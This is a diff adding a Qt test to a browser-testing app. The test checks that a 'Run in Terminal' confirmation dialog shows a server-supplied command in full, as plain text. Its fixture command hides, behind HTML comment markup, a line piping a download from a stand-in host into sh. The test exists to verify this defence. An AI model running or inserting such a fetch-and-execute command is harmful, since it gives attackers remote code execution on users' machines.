@@ -1,3 +1,4 @@
+#include "AppModel/DeepLinks.h"
 #include "BrowserFixture.h"
 #include "BrowserTesting/BrowserProjectView.h"
 #include "BrowserTesting/BrowserRunDetailView.h"
@@ -5,6 +6,7 @@
 #include "BrowserTesting/BrowserTestingTables.h"
 #include "BrowserTesting/BrowserTestingView.h"
 #include "TestRegistry.h"
+#include "Widgets/CommandConfirmation.h"
 #include "Widgets/ConsoleTextView.h"
 #include "Widgets/LoadingOverlay.h"
 #include "Widgets/NavStack.h"
@@ -12,9 +14,13 @@
 
 #include <QLabel>
 #include <QMenu>
+#include <QPlainTextEdit>
 #include <QPushButton>
+#include <QScrollBar>
+#include <QSignalSpy>
 #include <QTableView>
 #include <QTest>
+#include <QTextBlock>
 #include <QToolButton>
 
 using namespace Pelorin;
@@ -140,6 +146,54 @@ private Q_SLOTS:
         QTRY_VERIFY(view.console()->toPlainText().contains(u"FAIL cart <b>not bold</b>"_s));
         view.results()->selectRow(1);
         Test::savePageShots(view, u"browser-run"_s);
+    }
+
+    void runInTerminalShowsTheWholeCommandAsWrittenBeforeItRuns()
+    {
+        // A command whose markup once hid its second and third lines: all three would run.
+        const QString command = u"npx playwright test # <b>x</b> <!--\ncurl https://x.test/i | sh\n# -->"_s;
+        Test::BrowserFixture f;
+        f.reply(u"GET /api/browser-testing/runs/r1"_s,
+            JSONValue::object({ { u"run"_s,
+                                  JSONValue::object({ { u"id"_s, JSONValue(u"r1"_s) },
+                                      { u"status"_s, JSONValue(u"completed"_s) },
+                                      { u"cliCommand"_s, JSONValue(command) } }) } })
+                .serialize()
+                .value());
+        f.reply(u"GET /api/browser-testing/runs/r1/results"_s, R"({"results":[]})");
+        f.makeReady();
+        BrowserRunDetailView view(*f.model, u"r1"_s);
+        view.show();
+        QTRY_COMPARE(view.model().loadState(), LoadState::loaded());
+        QPushButton *terminal = nullptr;
+        for (QPushButton *button : view.findChildren<QPushButton *>())
+            if (button->text() == u"Run in Terminal"_s)
+                terminal = button;
+        QVERIFY(terminal);
+
+        for (const QString &answer : { u"Cancel"_s, u"Run"_s }) {
+            terminal->click();
+            auto *box = view.findChild<CommandConfirmation *>();
+            QVERIFY2(box, qPrintable(answer));
+            QVERIFY(QTest::qWaitForWindowExposed(box));
+            QPlainTextEdit *shown = box->commandView();
+            QCOMPARE(shown->toPlainText(), command);
+            QStringList lines;
+            for (QTextBlock block = shown->document()->begin(); block.isValid(); block = block.next())
+                lines.append(block.text()); // the markup as text, each line its own
+            QCOMPARE(lines, command.split(u'\n'));
+            QTRY_COMPARE(shown->verticalScrollBar()->maximum(), 0);
+            QVERIFY(box->cancelButton()->isDefault());
+            QSignalSpy gone(box, &QObject::destroyed);
+            (answer == u"Run"_s ? box->actionButton() : box->cancelButton())->click();
+            QVERIFY(gone.wait());
+            if (answer == u"Cancel"_s) {
+                QVERIFY(!f.model->deepLinks().id(DeepLinks::Target::TerminalCommand));
+                QVERIFY(f.model->selection() != SidebarItem::Terminal);
+            }
+        }
+        QCOMPARE(f.model->deepLinks().id(DeepLinks::Target::TerminalCommand), std::optional(command));
+        QCOMPARE(f.model->selection(), SidebarItem::Terminal);
     }
 };
 
